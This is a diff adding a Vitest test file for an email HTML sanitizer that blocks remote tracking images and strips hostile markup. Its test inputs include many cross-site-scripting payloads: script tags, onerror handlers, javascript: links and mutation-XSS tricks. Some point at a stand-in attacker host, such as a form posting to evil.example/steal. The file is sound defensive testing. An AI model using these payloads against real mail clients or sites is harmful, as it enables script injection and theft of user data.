@@ -1,0 +1,250 @@
+import { describe, expect, it } from 'vitest';
+import { LINK_REL, sanitizeMailHtml } from './sanitizeMailHtml';
+
+/** Parses the cleaned fragment the way the frame will show it. */
+function parse(html: string): HTMLElement {
+  const holder = document.createElement('div');
+  holder.innerHTML = html;
+  return holder;
+}
+
+function allAttributes(root: HTMLElement): Attr[] {
+  return Array.from(root.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes));
+}
+
+/** Anything in the output that could still reach another machine. */
+function remoteTraces(html: string): string[] {
+  const root = parse(html);
+  const traces: string[] = [];
+  for (const attr of allAttributes(root)) {
+    if (attr.name === 'href' && attr.ownerElement?.localName === 'a') continue;
+    if (/(?:https?:|^\s*\/\/|\\\\)/i.test(attr.value)) traces.push(`${attr.name}=${attr.value}`);
+  }
+  return traces;
+}
+
+describe('sanitizeMailHtml: the blocking rules', () => {
+  it.each<[string, string, number]>([
+    ['remote src', '<img src="https://t.example/p.gif" alt="x">', 1],
+    ['plain http src', '<img src="http://t.example/p.gif">', 1],
+    ['protocol-relative src', '<img src="//t.example/p.gif">', 1],
+    ['mixed case and spaces', '<img src="  HtTpS://t.example/p.gif  ">', 1],
+    ['table background', '<table background="https://t.example/bg.png"><tr><td>x</td></tr></table>', 1],
+    ['cell background', '<table><tr><td background="//t.example/bg.png">x</td></tr></table>', 1],
+    ['srcset list', '<img srcset="a.png 1x, https://t.example/b.png 2x">', 1],
+    ['src and srcset on one image', '<img src="https://t.example/a" srcset="https://t.example/b 2x">', 2],
+    ['picture source', '<picture><source srcset="https://t.example/a.webp"><img src="x.png"></picture>', 1],
+    ['video poster', '<video poster="https://t.example/p.jpg"></video>', 1],
+    ['tab hidden in the scheme', '<img src="ht&#9;tps://t.example/p.gif">', 1],
+    ['backslashes as slashes', '<img src="\\\\t.example\\p.gif">', 1],
+    ['two remote images', '<p><img src="https://a.example/1"><img src="https://b.example/2"></p>', 2],
+  ])('%s is removed and counted', (_case, html, count) => {
+    const { html: out, blocked } = sanitizeMailHtml(html, false);
+    expect(blocked).toBe(count);
+    expect(remoteTraces(out)).toEqual([]);
+  });
+
+  it.each<[string, string]>([
+    ['data image', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
+    ['relative image', '<img src="images/logo.png">'],
+    ['cid image', '<img src="cid:part1@example">'],
+    ['relative style url', '<p style="background: url(images/bg.png)">x</p>'],
+    ['data style url', '<p style="background-image:url(data:image/png;base64,AAAA)">x</p>'],
+  ])('%s stays and is not counted', (_case, html) => {
+    const { html: out, blocked } = sanitizeMailHtml(html, false);
+    expect(blocked).toBe(0);
+    expect(out).toBe(sanitizeMailHtml(html, true).html);
+  });
+
+  it('keeps a data image in place', () => {
+    const { html } = sanitizeMailHtml('<img src="data:image/png;base64,iVBORw0KGgo=">', false);
+    expect(parse(html).querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
+  });
+
+  it.each<[string, string]>([
+    [
+      'https url in capitals after spaces and an apostrophe',
+      "background:url(  ' HTTPS://T.EXAMPLE/bg.png' )",
+    ],
+    ['double-quoted protocol-relative url', 'background-image: url("//t.example/bg.png")'],
+    ['upper-case URL( function', 'background: URL(https://t.example/bg.png) no-repeat'],
+  ])('a style with a %s is rewritten to none and counted', (_case, style) => {
+    const { html, blocked } = sanitizeMailHtml(
+      `<div style="${style.replace(/"/g, '&quot;')}">x</div>`,
+      false,
+    );
+    expect(blocked).toBe(1);
+    const kept = parse(html).querySelector('div')?.getAttribute('style') ?? '';
+    expect(kept).not.toMatch(/url\(/i);
+    expect(kept).toContain('none');
+  });
+
+  it('rewrites every url( of a style but counts the attribute once', () => {
+    const style = 'background:url(https://a.example/1.png), url(b.png); list-style-image: url(//c.example/x)';
+    const { html, blocked } = sanitizeMailHtml(`<div style="${style}">x</div>`, false);
+    expect(blocked).toBe(1);
+    expect(parse(html).querySelector('div')?.getAttribute('style')).toBe(
+      'background:none, none; list-style-image: none',
+    );
+  });
+
+  it('never counts or removes the web address of a link', () => {
+    const { html, blocked } = sanitizeMailHtml('<a href="https://shop.example/offre">Offre</a>', false);
+    expect(blocked).toBe(0);
+    const link = parse(html).querySelector('a');
+    expect(link?.getAttribute('href')).toBe('https://shop.example/offre');
+    expect(link?.getAttribute('target')).toBe('_blank');
+    expect(link?.getAttribute('rel')).toBe(LINK_REL);
+  });
+
+  it('neither removes nor counts anything for being remote once images are allowed', () => {
+    const html =
+      '<img src="https://t.example/a.png" srcset="https://t.example/b.png 2x">' +
+      '<td background="//t.example/c.png"></td><div style="background:url(https://t.example/d.png)">x</div>';
+    const result = sanitizeMailHtml(html, true);
+    expect(result.blocked).toBe(0);
+    const root = parse(result.html);
+    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://t.example/a.png');
+    expect(root.querySelector('img')?.getAttribute('srcset')).toBe('https://t.example/b.png 2x');
+    expect(root.querySelector('div')?.getAttribute('style')).toContain('url(https://t.example/d.png)');
+  });
+
+  it('gives links target _blank and rel noopener noreferrer whatever they said', () => {
+    const { html } = sanitizeMailHtml(
+      '<a href="mailto:a@b.example" target="_top" rel="opener">m</a><a>no href</a>',
+      false,
+    );
+    for (const link of Array.from(parse(html).querySelectorAll('a'))) {
+      expect(link.getAttribute('target')).toBe('_blank');
+      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    }
+  });
+
+  it('hands back the same result for the same pair, and a different one per imagesAllowed', () => {
+    const html = '<p>Cache <img src="https://t.example/x.png"></p>';
+    const first = sanitizeMailHtml(html, false);
+    expect(sanitizeMailHtml(html, false)).toBe(first);
+    const allowed = sanitizeMailHtml(html, true);
+    expect(allowed).not.toBe(first);
+    expect(allowed.blocked).toBe(0);
+    expect(first.blocked).toBe(1);
+  });
+});
+
+describe('sanitizeMailHtml: hostile mail', () => {
+  const hostile: [string, string][] = [
+    ['script tag', '<p>a</p><script>alert(1)</script><p>b</p>'],
+    ['upper-case script', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
+    ['script split by malformed markup', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
+    ['unclosed script', '<p>x<script>alert(1)'],
+    ['event handlers', '<img src=x onerror=alert(1)><body onload=alert(1)><div onclick="alert(1)">x</div>'],
+    ['mixed-case handler', '<a href="#" OnMouseOver="alert(1)">x</a>'],
+    ['handler without quotes or spaces', '<img/src="x"/onerror=alert(1)>'],
+    ['javascript link', '<a href="javascript:alert(1)">x</a>'],
+    [
+      'javascript link with entities',
+      '<a href="jav&#x09;ascript:alert(1)">x</a><a href="&#106;avascript:alert(1)">y</a>',
+    ],
+    ['javascript link in capitals with spaces', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
+    ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
+    ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
+    [
+      'svg with script',
+      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+    ],
+    [
+      'svg onload',
+      '<svg onload=alert(1)></svg><svg><animate onbegin=alert(1) attributeName=x></animate></svg>',
+    ],
+    ['svg image loading a remote picture', '<svg><image href="https://t.example/p.png"/></svg>'],
+    [
+      'mathml tricks',
+      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
+    ],
+    ['mathml link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
+    ['base element', '<base href="https://evil.example/"><a href="/login">x</a>'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
+    ['meta csp override', '<meta http-equiv="Content-Security-Policy" content="default-src *">'],
+    ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
+    [
+      'iframes and objects',
+      '<iframe src="https://evil.example"></iframe><frame src=x><object data="x.swf"></object><embed src="x.swf">',
+    ],
+    ['srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><div srcdoc="x">y</div>'],
+    [
+      'forms',
+      '<form action="https://evil.example/steal"><input name=p><button formaction="https://evil.example">ok</button><textarea></textarea><select><option>1</option></select></form>',
+    ],
+    [
+      'noscript parsing differential',
+      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
+    ],
+    ['template content', '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>'],
+    ['comment breakout', '<!--><img src=x onerror=alert(1)>-->'],
+    ['style tag breakout', '<style></style><img src=x onerror=alert(1)></style>'],
+    [
+      'full document',
+      '<!doctype html><html><head><title>t</title><script>alert(1)</script></head><body onload="alert(1)"><p>hi</p></body></html>',
+    ],
+  ];
+
+  it.each(hostile)('%s: no script, no handler, no script address', (_case, html) => {
+    const { html: out } = sanitizeMailHtml(html, false);
+    const root = parse(out);
+    expect(
+      root.querySelector(
+        'script, svg, math, iframe, frame, object, embed, base, meta, link, form, input, button, textarea, select',
+      ),
+    ).toBeNull();
+    expect(out).not.toMatch(/<script/i);
+    expect(out).not.toMatch(/alert\(1\)<\/script/i);
+    for (const attr of allAttributes(root)) {
+      expect(attr.name).not.toMatch(/^on/i);
+      expect(attr.name).not.toMatch(/^(action|formaction|srcdoc)$/i);
+      expect(attr.value).not.toMatch(/^\s*(javascript|vbscript|data:text\/html)/i);
+    }
+    expect(remoteTraces(out)).toEqual([]);
+  });
+
+  it('keeps the text of a removed button or form but nothing of a script', () => {
+    const { html } = sanitizeMailHtml(
+      '<form><button>Valider</button></form><script>var secret = 1;</script>',
+      false,
+    );
+    expect(parse(html).textContent).toBe('Valider');
+  });
+
+  it('removes every data attribute', () => {
+    const { html } = sanitizeMailHtml(
+      '<div data-track="1" DATA-ID="2" data-x-y="3" title="t">x</div>',
+      false,
+    );
+    const div = parse(html).querySelector('div');
+    expect(Array.from(div?.attributes ?? []).map((a) => a.name)).toEqual(['title']);
+  });
+
+  it("keeps the message's own style block, with @import left for the frame policy to refuse", () => {
+    const { html } = sanitizeMailHtml(
+      '<html><head><style>@import url("https://evil.example/x.css"); p { color: #123456 }</style></head><body><p>x</p></body></html>',
+      false,
+    );
+    const root = parse(html);
+    expect(root.querySelector('style')?.textContent).toContain('color: #123456');
+    expect(root.querySelector('p')?.textContent).toBe('x');
+  });
+
+  it('counts remote pictures hidden among hostile markup exactly once each', () => {
+    const html =
+      '<div><IMG SRC="HTTPS://t.example/1.gif" onerror="alert(1)"><img src="//t.example/2.gif">' +
+      '<svg><image href="https://t.example/3.png"/></svg>' +
+      '<p style="background:url(\'https://t.example/4.png\')" onclick="x()">' +
+      '<a href="https://ok.example"><img srcset="https://t.example/5.png 1x, /local.png 2x"></a>';
+    const { html: out, blocked } = sanitizeMailHtml(html, false);
+    expect(blocked).toBe(4);
+    expect(remoteTraces(out)).toEqual([]);
+  });
+
+  it('empties a body made only of removed elements', () => {
+    expect(sanitizeMailHtml('<script>x</script><svg></svg><meta charset="x">', false).html).toBe('');
+  });
+});
